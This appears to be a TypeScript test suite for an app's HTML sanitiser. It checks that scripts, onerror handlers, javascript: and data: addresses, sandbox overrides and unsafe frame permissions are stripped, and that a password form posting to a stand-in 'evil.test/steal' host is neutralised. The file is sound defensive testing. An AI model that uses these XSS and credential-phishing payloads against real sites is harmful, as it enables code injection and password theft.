/*
 * Feeds the purifier markup that tries to run code, cover the app or embed its pages, and compares
 * the whole string that is left. A frame passes through the purifier's hook, which checks its
 * address first, then sets the sandbox, then trims its permissions. Letters placed after a removed
 * element show that the content around it survives. The address and permission helpers are also
 * tried alone, with the app's address passed in instead of taken from the document.
 */
import { frameFeatures, isOutsideFrameAddress, purifyMarkup } from './trusted-markup.pipe';

/**
 * Written out instead of imported from FRAME_SANDBOX, so a change to that constant fails these
 * cases until the expected text is changed too.
 */
const SANDBOX = 'sandbox="allow-scripts allow-presentation"';
/**
 * Of the seven features in allow, three are on the media list: autoplay, encrypted-media and
 * picture-in-picture. They keep their order, and the bare allowfullscreen is serialised as
 * allowfullscreen="".
 */
const YOUTUBE =
  '<iframe width="560" height="315" src="https://www.youtube.com/embed/abc123" title="YouTube video player" frameborder="0" ' +
  'allow="accelerometer; autoplay; clipboard-write; encrypted-media; gyroscope; picture-in-picture; web-share" ' +
  'referrerpolicy="strict-origin-when-cross-origin" allowfullscreen></iframe>';

describe('hostile content markup', () => {
  // A relative frame address resolves against the document's base, so it lands on the app's own
  // origin and the frame goes. A sandbox that came with the markup is dropped before the hook sets
  // the fixed one, which is why it stands last in the result. When no permission is left, allow is
  // removed and not kept empty. A forbidden form or select loses its tags but leaves its inner
  // text and permitted children, so the button stays without its formaction, while a script goes
  // together with its code.
  it.each([
    { case: 'a frame of a content-network page (same origin, relative)', markup: '<p>a</p><iframe src="/1/game/mira/index.html"></iframe>', kept: '<p>a</p>' },
    { case: 'a frame of the app\'s own origin, written in full', markup: `<iframe src="${location.origin}/tabs/top-home"></iframe>b`, kept: 'b' },
    { case: 'a frame over http', markup: '<iframe src="http://video.test/e/1"></iframe>c', kept: 'c' },
    { case: 'a frame with no address, or only its own text', markup: '<iframe></iframe><iframe srcdoc="<script>parent.x=1</script>"></iframe>d', kept: 'd' },
    { case: 'a frame of a javascript: or data: address', markup: '<iframe src="javascript:parent.x=1"></iframe><iframe src="data:text/html,x"></iframe>e', kept: 'e' },
    {
      case: 'a frame asking for camera, microphone and geolocation keeps only its media features',
      markup: '<iframe src="https://video.test/e/1" allow="camera; microphone \'src\'; geolocation *; autoplay"></iframe>',
      kept: `<iframe src="https://video.test/e/1" allow="autoplay" ${SANDBOX}></iframe>`,
    },
    {
      case: 'a frame asking for camera only gets no permissions at all',
      markup: '<iframe src="https://video.test/e/1" allow="camera"></iframe>',
      kept: `<iframe src="https://video.test/e/1" ${SANDBOX}></iframe>`,
    },
    {
      case: 'a frame\'s own sandbox, which would let it reach the app, is replaced',
      markup: '<iframe src="https://video.test/e/1" sandbox="allow-same-origin allow-scripts allow-top-navigation"></iframe>',
      kept: `<iframe src="https://video.test/e/1" ${SANDBOX}></iframe>`,
    },
    {
      case: 'a YouTube frame is kept, sandboxed, with its media features',
      markup: YOUTUBE,
      kept:
        '<iframe width="560" height="315" src="https://www.youtube.com/embed/abc123" title="YouTube video player" frameborder="0" ' +
        `allow="autoplay; encrypted-media; picture-in-picture" referrerpolicy="strict-origin-when-cross-origin" allowfullscreen="" ${SANDBOX}></iframe>`,
    },
    {
      case: 'a style element (the shadow root it is shown in keeps it to the content)',
      markup: '<style>ion-tab-bar { display: none !important; } .t { color: red; }</style><p class="t">f</p>',
      kept: '<style>ion-tab-bar { display: none !important; } .t { color: red; }</style><p class="t">f</p>',
    },
    {
      case: 'a fixed full-screen overlay (its host contains it)',
      markup: '<div style="position: fixed; inset: 0; z-index: 2147483647;">g</div>',
      kept: '<div style="position: fixed; inset: 0; z-index: 2147483647;">g</div>',
    },
    {
      case: 'a form with a password field posting elsewhere',
      markup: '<form action="https://evil.test/steal" method="post"><input type="password" name="pw"><button formaction="https://evil.test/b">送信</button></form>',
      kept: '<button>送信</button>',
    },
    { case: 'text areas and lists to choose from leave their text only', markup: '<textarea>h</textarea><select><option>i</option></select>j', kept: 'hij' },
    { case: 'a script', markup: '<p>k</p><script>parent.x=1</script>', kept: '<p>k</p>' },
    { case: 'an onerror attribute', markup: '<img src="x.png" onerror="parent.x=1">', kept: '<img src="x.png">' },
    { case: 'a javascript: link', markup: '<a href="javascript:parent.x=1">l</a>', kept: '<a>l</a>' },
    { case: 'data-link is kept', markup: '<a data-link="game-mira-story">m</a>', kept: '<a data-link="game-mira-story">m</a>' },
    {
      case: 'popovers and dialog commands, which open over the whole app',
      markup: '<button popovertarget="p" commandfor="d" command="show-modal">n</button><div id="p" popover="">o</div>',
      kept: '<button>n</button><div id="p">o</div>',
    },
    { case: 'editable text', markup: '<div contenteditable="true">q</div>', kept: '<div>q</div>' },
  ])('$case', ({ markup, kept }) => {
    // The comparison is exact, so attribute order and quoting count as part of the result.
    expect(purifyMarkup(markup)).toBe(kept);
  });
});

describe('frame addresses', () => {
  const app = 'https://localhost/';
  it.each([
    ['https://www.youtube.com/embed/1', true],
    ['//player.vimeo.com/video/1', true],
    ['https://localhost/1/game/index.html', false],
    ['/1/game/index.html', false],
    ['http://www.youtube.com/embed/1', false],
    ['javascript:alert(1)', false],
    ['https://', false],
  ])('%s may be framed: %s', (address, framed) => expect(isOutsideFrameAddress(address, app)).toBe(framed));

  // Each directive is cut to its first word in lower case, so "fullscreen 'self'" loses its origin
  // list. In the last row the names are fullscreen, fullscreen, microphone: the second is dropped
  // because indexOf finds the first at 0, and the third is not a media feature.
  it.each([
    ['', ''],
    ['camera', ''],
    ['Camera; AUTOPLAY', 'autoplay'],
    ["fullscreen 'self'; fullscreen; microphone *", 'fullscreen'],
  ])('allow="%s" keeps "%s"', (allow, kept) => expect(frameFeatures(allow)).toBe(kept));
});
